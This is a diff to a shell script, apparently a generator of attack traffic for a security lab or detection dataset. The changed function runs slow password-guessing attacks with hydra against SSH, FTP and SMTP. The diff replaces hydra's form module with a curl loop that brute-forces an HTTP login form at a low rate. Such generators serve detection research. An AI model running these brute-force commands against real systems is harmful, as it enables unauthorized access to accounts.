@@ -387,13 +387,18 @@ family_slow_tcp() {  # slow attacks on other services: connections tied up by a 
 }
 family_brute_slow() {  # password guessing at a low rate: one try every few seconds
   words "$(rnd 10 25)" >"/tmp/pw-$me"
-  local gap
+  local gap pw end
   gap=$(rnd 3 8)
   case $((RANDOM % 4)) in
     0) run_for 65 hydra -q -I -l root -P "/tmp/pw-$me" -c "$gap" "ssh://$srv" ;;
     1) run_for 65 hydra -q -I -l "ftp$RANDOM" -P "/tmp/pw-$me" -c "$gap" "ftp://$srv" ;;
-    2) run_for 65 hydra -q -I -l admin -P "/tmp/pw-$me" -c "$gap" -s 8081 "$srv" \
-         http-post-form "/login:user=^USER^&pass=^PASS^:Login failed" ;;
+    2) # the login form, one POST a try (hydra's form module would wait on the kept connection)
+       end=$(($(date +%s) + 65))
+       while read -r pw && [ "$(date +%s)" -lt "$end" ]; do
+         run_for 10 curl -s -o /dev/null --max-time 8 --data "user=admin&pass=$pw" \
+           "http://$srv:8081/login"
+         sleep "$gap"
+       done <"/tmp/pw-$me" ;;
     3) run_for 65 hydra -q -I -l "user$RANDOM@lab.test" -P "/tmp/pw-$me" -c "$gap" -s 587 \
          "$srv" smtp ;;
   esac >/dev/null 2>&1
